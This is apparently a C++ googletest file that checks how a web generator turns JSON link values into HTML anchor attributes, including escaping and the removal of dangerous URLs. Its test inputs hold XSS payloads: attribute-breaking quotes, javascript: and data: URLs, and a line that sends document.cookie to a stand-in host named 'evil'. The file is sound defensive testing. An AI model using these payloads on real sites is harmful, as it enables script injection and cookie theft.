#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "core/generation/LinkMarkup.h"
#include "core/generation/LinkValue.h"

TEST(LinkMarkup, AnchorAttributesFromLinkValues) {
    struct Case {
        const char* value;
        const char* subtype;
        const char* markup;
    } cases[] = {
        {R"({"link":"about.htm","target":"_blank"})", "Link", R"(href="about.htm"  target="_blank")"},
        {R"({"link":"about.htm","target":""})", "link", R"(href="about.htm" )"},
        {R"({"link":"#top"})", "LINK", R"(href="#top" )"},
        {R"({"link":"p.htm","target":"window.open(this.href, 'w', 'resizable=yes,status=no,location=no,toolbar=no,menubar=no,fullscreen=no,scrollbars=yes,dependent=no,width=300'); return false;"})",
         "Link",
         R"(href="p.htm"  onclick="window.open(this.href, 'w', 'resizable=yes,status=no,location=no,toolbar=no,menubar=no,fullscreen=no,scrollbars=yes,dependent=no,width=300'); return false;")"},
        {R"({"link":"emailto:a@b.c","target":"  frame1 "})", "Link", R"(href="emailto:a@b.c"  target="frame1")"},
        {"not json", "Link", R"(href="" )"},
        // Not a link property: inserted as it stands.
        {R"({"link":"about.htm","target":"_blank"})", "String", R"({"link":"about.htm","target":"_blank"})"},
    };
    for (const Case& c : cases) EXPECT_EQ(LinkMarkup(c.value, c.subtype), c.markup) << c.value;
}

// Links written again and again, more of them than are kept at hand, and in
// turn with others, give each its own markup every time.
TEST(LinkMarkup, RepeatedLinksKeepTheirOwnMarkup) {
    std::vector<std::string> values;
    for (int i = 0; i < 12; ++i) values.push_back(R"({"link":"page)" + std::to_string(i) + R"(.htm"})");
    values.push_back(R"x({"link":"javascript:alert(1)"})x");
    for (int round = 0; round < 3; ++round) {
        for (size_t i = 0; i < values.size(); ++i) {
            const size_t at = round == 1 ? values.size() - 1 - i : i;
            const std::string expected =
                at + 1 == values.size() ? "" : "href=\"page" + std::to_string(at) + ".htm\" ";
            EXPECT_EQ(LinkMarkup(values[at], "Link"), expected) << round << " " << values[at];
            EXPECT_EQ(LinkMarkup(values[at], "String"), values[at]);
        }
    }
}

TEST(LinkMarkup, TargetAttribute) {
    EXPECT_EQ(TargetAttribute(""), "");
    EXPECT_EQ(TargetAttribute("   "), "");
    EXPECT_EQ(TargetAttribute("_top"), " target=\"_top\"");
    EXPECT_EQ(TargetAttribute("WINDOW.OPEN(x)"), "");  // not the pop-up form the link editor writes
}

// Values made by a stranger: nothing ends an attribute, only addresses that open
// a page, a mail or a call are written, and a pop-up is written again from its
// options. Harmless values stay byte for byte as before.
TEST(LinkMarkup, WhatIsNotMarkupIsEscapedOrLeftOut) {
    const std::string switchesOff = "resizable=no,status=no,location=no,toolbar=no,menubar=no,fullscreen=no,scrollbars=no,dependent=no";
    struct Case {
        std::string link;
        std::string target;
        std::string markup;
    } cases[] = {
        {"about.htm\" onmouseover=\"alert(1)", "", "href=\"about.htm&quot; onmouseover=&quot;alert(1)\" "},
        {"about.htm", "_blank\" onclick=\"alert(1)", "href=\"about.htm\"  target=\"_blank&quot; onclick=&quot;alert(1)\""},
        {"javascript:alert(1)", "", ""},
        {"  JavaScript:alert(1)", "_blank", ""},
        {"java\tscr\nipt:alert(1)", "", ""},
        {"data:text/html,<script>alert(1)</script>", "", ""},
        {"vbscript:msgbox", "", ""},
        {"&#106;avascript:alert(1)", "", "href=\"&amp;#106;avascript:alert(1)\" "},
        {"javascript&colon;alert(1)", "", "href=\"javascript&amp;colon;alert(1)\" "},
        {"http://example.org/?a=1&b=2", "", "href=\"http://example.org/?a=1&b=2\" "},
        {"HTTPS://example.org/x", "", "href=\"HTTPS://example.org/x\" "},
        {"mailto:a@b.c?subject=hi&body=x", "", "href=\"mailto:a@b.c?subject=hi&body=x\" "},
        {"tel:+4930123", "", "href=\"tel:+4930123\" "},
        {"emailto:a@b.c?subject=say%20hi&body=", "", "href=\"emailto:a@b.c?subject=say%20hi&body=\" "},
        {"ftp://files.example.org/a", "", "href=\"ftp://files.example.org/a\" "},
        {"Tom&Jerry.htm", "", "href=\"Tom&amp;Jerry.htm\" "},
        {"/top/a b.htm", "", "href=\"/top/a b.htm\" "},
        {"//example.org/x", "", "href=\"//example.org/x\" "},
        {"#top", "", "href=\"#top\" "},
        {"?page=2", "", "href=\"?page=2\" "},
        {"", "", "href=\"\" "},
        // Pop-ups: the name as a script string, numbers only, nothing else kept.
        {"p.htm", "window.open(this.href, 'w\"x\\', 'width=300px,height=200,left=-5,top=1e9'); return false;",
         "href=\"p.htm\"  onclick=\"window.open(this.href, 'w\\x22x\\x5c', '" + switchesOff +
             ",left=-5,height=200'); return false;\""},
        {"p.htm", "window.open(this.href, 'w', 'width=1'); fetch('//evil/'+document.cookie); return false;",
         "href=\"p.htm\"  onclick=\"window.open(this.href, 'w', '" + switchesOff + ",width=1'); return false;\""},
        {"p.htm", "window.open('//evil/')", "href=\"p.htm\" "},
    };
    for (const Case& c : cases)
        EXPECT_EQ(LinkMarkup(FormatLinkValue({c.link, c.target}), "Link"), c.markup) << c.link << " / " << c.target;
}

// Link values are read alike whether the plain form is recognised or the whole
// JSON reader is needed: blanks anywhere, escapes, comments, other members and
// their order, other kinds of values, what follows the object.
TEST(LinkMarkup, LinkValuesReadAsJson) {
    using namespace std::string_literals;
    struct Case {
        std::string value;
        std::string link;
        std::string target;
    } cases[] = {
        {R"({"link": "page9.htm", "target": ""})", "page9.htm", ""},
        {R"({"link":"a","target":"b"})", "a", "b"},
        {" {\n\"link\" :\t\"a b\" ,\r\n \"target\":\"_blank\" }\n ", "a b", "_blank"},
        {R"({"link":"a\"b\\c","target":"\u00e9\/"})", "a\"b\\c", "\u00e9/"},
        {"{\"link\":\"a\tb\",\"target\":\"\"}", "a\tb", ""},
        {"{\"link\":\"a\0b\",\"target\":\"\"}"s, "a\0b"s, ""},
        {R"({"link":"a","target":"b"} and more)", "a", "b"},
        {R"({"target":"b","link":"a"})", "a", "b"},
        {R"({"link":"a","target":"b","link":"c"})", "c", "b"},
        {R"({"link":"a" /* note */,"target":"b"})", "a", "b"},
        {R"({"link":5,"target":true})", "5", "true"},
        {R"({"link":"a"})", "a", ""},
        {" { \"link\" : \"a.htm\" }\n", "a.htm", ""},
        {R"({"link":"a",})", "", ""},
        {R"({"link":"a","target":"b")", "", ""},
        {R"({"link":"a" "target":"b"})", "", ""},
        {R"(["a","b"])", "", ""},
        {"", "", ""},
        {"{\"link\":\"\xc3\xa9t\xc3\xa9\",\"target\":\"\"}", "\xc3\xa9t\xc3\xa9", ""},
    };
    for (const Case& c : cases) {
        const LinkValue read = ParseLinkValue(c.value);
        EXPECT_EQ(read.link, c.link) << c.value;
        EXPECT_EQ(read.target, c.target) << c.value;
    }
}
